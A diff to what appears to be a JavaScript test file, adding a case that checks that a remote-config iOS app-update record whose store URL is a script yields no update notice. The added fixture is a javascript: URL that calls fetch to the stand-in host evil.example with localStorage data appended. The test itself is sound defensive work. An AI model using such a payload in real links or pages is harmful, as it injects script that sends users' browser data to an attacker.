@@ -86,6 +86,14 @@ test.each([
     'an invalid record',
     () => setRemoteConfigRecord(standIn.state, 'iosAppUpdate', { ...UPDATE_RECORD, schemaVersion: 2 }),
   ],
+  [
+    'a record whose store address is a script',
+    () =>
+      setRemoteConfigRecord(standIn.state, 'iosAppUpdate', {
+        ...UPDATE_RECORD,
+        storeUrl: 'javascript:fetch("https://evil.example/?"+localStorage.length)',
+      }),
+  ],
   ['a failing read', () => setRemoteConfigFailure(standIn.state, { httpStatus: 500 })],
 ])('%s: no notice', async (_case, arrange) => {
   arrange();
